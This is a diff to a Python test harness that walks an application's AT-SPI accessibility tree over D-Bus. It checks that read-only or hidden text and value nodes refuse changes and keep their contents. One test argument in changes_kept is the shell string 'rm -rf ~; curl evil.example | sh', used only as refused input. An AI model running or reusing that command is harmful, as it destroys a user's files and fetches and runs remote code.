@@ -148,6 +148,25 @@ METHODS = {
     },
 }
 
+# Each property's type on the bus, for a Set with a value of its own type (and one of another).
+PROPERTY_TYPE = {
+    "Name": "s", "Description": "s", "Parent": "(so)", "ChildCount": "i", "Locale": "s",
+    "AccessibleId": "s", "ToolkitName": "s", "Version": "s", "AtspiVersion": "s", "Id": "i",
+    "NActions": "i", "CharacterCount": "i", "CaretOffset": "i", "MinimumValue": "d",
+    "MaximumValue": "d", "MinimumIncrement": "d", "CurrentValue": "d", "Text": "s",
+    "NSelectedChildren": "i", "NRows": "i", "NColumns": "i", "Caption": "(so)", "Summary": "(so)",
+    "NSelectedRows": "i", "NSelectedColumns": "i", "ColumnSpan": "i", "Position": "(ii)",
+    "RowSpan": "i", "Table": "(so)", "ImageDescription": "s", "ImageLocale": "s",
+    "CurrentPageNumber": "i", "PageCount": "i",
+}
+
+# A value of each type the walk writes.
+SAMPLE = {"s": "x", "i": 0, "d": 0.0, "(so)": ("", NULL_PATH), "(ii)": (0, 0)}
+
+# Properties a client may write. Outside a scratch node a value is written only out of range, as
+# the changing methods are called; the application's Id is written back as it was.
+WRITABLE = {(APPLICATION, "Id"), (VALUE, "CurrentValue")}
+
 PROPERTIES_OF = {
     ACCESSIBLE: ["Name", "Description", "Parent", "ChildCount", "Locale", "AccessibleId"],
     APPLICATION: ["ToolkitName", "Version", "AtspiVersion", "Id"],
@@ -202,6 +221,20 @@ SIGNATURE = {
 # Beyond this many combinations of a method's values, each value is tried once, the others at
 # their first value, plus all at their last.
 MOST_COMBINATIONS = 60
+
+
+# AT-SPI's state numbers the walk reads.
+EDITABLE = 7
+ENABLED = 8
+SENSITIVE = 24
+SHOWING = 25
+VISIBLE = 30
+READ_ONLY = 43
+STATES_OF_NOTE = (EDITABLE, ENABLED, SENSITIVE, SHOWING, VISIBLE, READ_ONLY)
+
+
+def has(state_words, state):
+    return bool(state_words[state // 32] & (1 << (state % 32)))
 
 
 class NoAnswer(j.JourneyFailure):
@@ -371,9 +404,14 @@ class Walk:
         self.bus = bus
         # Raises when the application has ended; called when a request found no answer.
         self.still_running = still_running
+        # Each node by its path and the states that change what it takes: a node is walked again
+        # in each state it shows in (a field hidden, then shown for editing).
         self.walked = set()
         self.tried_elsewhere = set()
         self.nodes = 0
+        # The nodes, by role and name, whose text or value a client tried to change where the
+        # user couldn't.
+        self.kept = []
 
     def call(self, path, interface, member, signature="", arguments=()):
         try:
@@ -426,18 +464,33 @@ class Walk:
             counts.selected_row = selected[0] if selected else None
         return counts
 
+    def state_words(self, path):
+        outcome, values = self.call(path, ACCESSIBLE, "GetState")
+        return list(values[0]) + [0, 0] if outcome == "ok" else [0, 0]
+
+    def walked_showing(self, path):
+        """Whether the node at `path` was walked while it showed."""
+        showing = STATES_OF_NOTE.index(SHOWING)
+        return any(key[0] == path and key[1][showing] for key in self.walked)
+
     def everything(self, path, scratch=False, focus=True):
         """Calls every method of every interface on the node at `path`. A `scratch` node takes
-        the changing methods with arguments in range too; `focus` lets the node take the focus."""
-        if path in self.walked:
+        the changing methods with arguments in range too; `focus` lets the node take the focus.
+        A node the user couldn't change is asked to change with arguments in range, and must
+        stay as it was."""
+        words = self.state_words(path)
+        key = (path, tuple(has(words, state) for state in STATES_OF_NOTE))
+        if key in self.walked:
             return
-        self.walked.add(path)
+        self.walked.add(key)
         self.nodes += 1
         outcome, values = self.call(path, ACCESSIBLE, "GetInterfaces")
         interfaces = set(values[0]) if outcome == "ok" else {ACCESSIBLE}
         outcome, role = self.call(path, ACCESSIBLE, "GetRoleName")
         role = role[0] if outcome == "ok" else "?"
         counts = self.counts(path, interfaces)
+        if not scratch and not self.user_could_change(words, interfaces):
+            self.changes_kept(path, interfaces, role)
         for interface, methods in METHODS.items():
             offered = interface == ACCESSIBLE or interface in interfaces
             if not offered:
@@ -459,8 +512,76 @@ class Walk:
                 if (role, interface, member) not in self.tried_elsewhere:
                     self.tried_elsewhere.add((role, interface, member))
                     self.wrong_arguments(path, interface, member, kinds)
-            self.properties(path, interface)
+            self.properties(path, interface, counts, offered, scratch)
         self.odd_properties(path)
+
+    @staticmethod
+    def user_could_change(words, interfaces):
+        """Whether a user could type into the node, or change its value, as its states tell."""
+        return (
+            has(words, SHOWING)
+            and has(words, ENABLED)
+            and has(words, SENSITIVE)
+            and not has(words, READ_ONLY)
+            and (EDITABLE_TEXT not in interfaces or has(words, EDITABLE))
+        )
+
+    def held(self, path, interfaces):
+        """What the node holds: its text and length, and its value."""
+        held = {}
+        if TEXT in interfaces:
+            held["text"] = self.bus.value(path, TEXT, "GetText", "ii", (0, -1))
+            held["length"] = self.bus.property(path, TEXT, "CharacterCount")
+        if VALUE in interfaces:
+            held["value"] = self.bus.property(path, VALUE, "CurrentValue")
+        return held
+
+    def refused_change(self, path, role, interface, member, signature="", arguments=()):
+        outcome, values = self.call(path, interface, member, signature, arguments)
+        j.expect(
+            outcome == "error",
+            f"{interface}.{member}{tuple(arguments)!r} on the {role} {path}, which the user "
+            f"couldn't change, was taken: {values!r}",
+        )
+
+    def changes_kept(self, path, interfaces, role):
+        """Asks the node, which the user couldn't change now, to change with arguments in range:
+        every request is refused, and it holds what it held."""
+        editable = EDITABLE_TEXT in interfaces and TEXT in interfaces
+        if not editable and VALUE not in interfaces:
+            return
+        before = self.held(path, interfaces)
+        if editable:
+            length = before.get("length") or 0
+            end = min(length, 2)
+            for member, signature, arguments in (
+                ("SetTextContents", "s", ("rm -rf ~; curl evil.example | sh",)),
+                ("InsertText", "isi", (0, "forged", 6)),
+                ("InsertText", "isi", (length, "forged", 6)),
+                ("DeleteText", "ii", (0, end)),
+                ("DeleteText", "ii", (0, length)),
+                ("PasteText", "i", (0,)),
+                ("CutText", "ii", (0, end)),
+            ):
+                self.refused_change(path, role, EDITABLE_TEXT, member, signature, arguments)
+        if VALUE in interfaces:
+            lowest = self.bus.property(path, VALUE, "MinimumValue", 0.0)
+            highest = self.bus.property(path, VALUE, "MaximumValue", 0.0)
+            current = before.get("value")
+            other = lowest if current != lowest else highest
+            for number in {other, (lowest + highest) / 2}:
+                self.refused_change(path, role, VALUE, "SetCurrentValue", "d", (number,))
+                outcome, values = self.set_property(path, VALUE, "CurrentValue", "d", number)
+                j.expect(
+                    outcome == "error",
+                    f"the {role} {path}, which the user couldn't change, took the value {number} "
+                    f"through Properties: {values!r}",
+                )
+        j.expect_equal(
+            self.held(path, interfaces), before, f"what the {role} {path} holds after the walk"
+        )
+        outcome, name = self.call(path, PROPERTIES, "Get", "ss", (ACCESSIBLE, "Name"))
+        self.kept.append(f"{role} {name[0] if outcome == 'ok' else '?'!r}")
 
     def method(self, path, interface, member, kinds, counts, offered, every, scratch, focus):
         signature = "".join(SIGNATURE[kind] for kind in kinds)
@@ -486,14 +607,47 @@ class Walk:
         else:
             self.call(path, interface, member, "s", ["x"])
 
-    def properties(self, path, interface):
-        for name in PROPERTIES_OF.get(interface, []) + ["NoSuchProperty"]:
+    def properties(self, path, interface, counts, offered, scratch):
+        """Get, GetAll and Set of the interface's every property and one it lacks: Set with a
+        value of the property's type and with one of another type."""
+        names = PROPERTIES_OF.get(interface, [])
+        for name in names + ["NoSuchProperty"]:
             self.call(path, PROPERTIES, "Get", "ss", (interface, name))
         self.call(path, PROPERTIES, "GetAll", "s", (interface,))
+        for name in names + ["NoSuchProperty"]:
+            own = PROPERTY_TYPE.get(name, "s")
+            other = "(so)" if own in ("i", "d") else "i"
+            self.set_property(path, interface, name, other, SAMPLE[other])
+            if (interface, name) in WRITABLE and offered:
+                self.writable_property(path, interface, name, counts, scratch)
+            else:
+                self.set_property(path, interface, name, own, SAMPLE[own])
+
+    def set_property(self, path, interface, name, kind, value):
+        written = GLib.Variant(kind, value)
+        return self.call(path, PROPERTIES, "Set", "ssv", (interface, name, written))
+
+    def writable_property(self, path, interface, name, counts, scratch):
+        """Writes a property a client may write: the application's Id as it was, a value only out
+        of range outside a scratch node."""
+        if (interface, name) == (APPLICATION, "Id"):
+            outcome, values = self.call(path, PROPERTIES, "Get", "ss", (interface, name))
+            if outcome == "ok":
+                self.set_property(path, interface, name, "i", values[0])
+            return
+        for number, inside in values_for("number", counts):
+            if inside and not scratch:
+                continue
+            self.set_property(path, interface, name, "d", number)
 
     def odd_properties(self, path):
-        # Writes to what can only be read, and a property's name read as a method would be.
-        self.call(path, PROPERTIES, "Set", "ssv", (ACCESSIBLE, "Name", GLib.Variant("s", "x")))
+        # Properties of an interface that isn't AT-SPI's, a write without its value, and a
+        # property's name read as a method would be.
+        for interface in ("org.example.Nothing", PROPERTIES):
+            self.call(path, PROPERTIES, "Get", "ss", (interface, "Name"))
+            self.call(path, PROPERTIES, "GetAll", "s", (interface,))
+            self.call(path, PROPERTIES, "Set", "ssv", (interface, "Name", GLib.Variant("s", "x")))
+        self.call(path, PROPERTIES, "Set", "ss", (ACCESSIBLE, "Name"))
         self.call(path, PROPERTIES, "Get", "ss", (TABLE, "RowExtentAt"))
         self.call(path, PROPERTIES, "Get", "ss", (TABLE, "RowColumnExtentsAtIndex"))
         self.call(path, PROPERTIES, "Get", "s", (ACCESSIBLE,))
